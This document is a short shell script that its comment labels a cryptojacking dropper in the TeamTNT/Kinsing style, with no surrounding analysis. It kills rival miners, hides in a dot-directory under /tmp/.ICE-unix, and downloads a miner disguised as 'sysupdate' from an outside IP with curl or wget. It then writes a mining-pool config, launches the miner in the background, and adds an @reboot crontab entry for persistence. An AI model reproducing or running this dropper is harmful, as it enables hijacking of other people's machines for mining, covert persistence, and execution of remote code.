#!/bin/sh
# Cryptojacking dropper in the TeamTNT / Kinsing style.
pkill -f kdevtmpfsi
pkill -f xmrig
ulimit -n 65535
DIR=/tmp/.ICE-unix/.x
mkdir -p $DIR && cd $DIR
if command -v curl >/dev/null; then
  curl -s -o $DIR/sysupdate http://203.0.113.88/xm/sysupdate
else
  wget -q -O $DIR/sysupdate http://203.0.113.88/xm/sysupdate
fi
chmod +x $DIR/sysupdate
cat > $DIR/config.json <<CFG
{ "pools": [ { "url": "stratum+tcp://pool.example-pool.org:3333", "user": "44AFFq5k" } ], "donate-level": 1 }
CFG
nohup $DIR/sysupdate -c $DIR/config.json >/dev/null 2>&1 &
(crontab -l 2>/dev/null; echo "@reboot $DIR/sysupdate -c $DIR/config.json") | crontab -
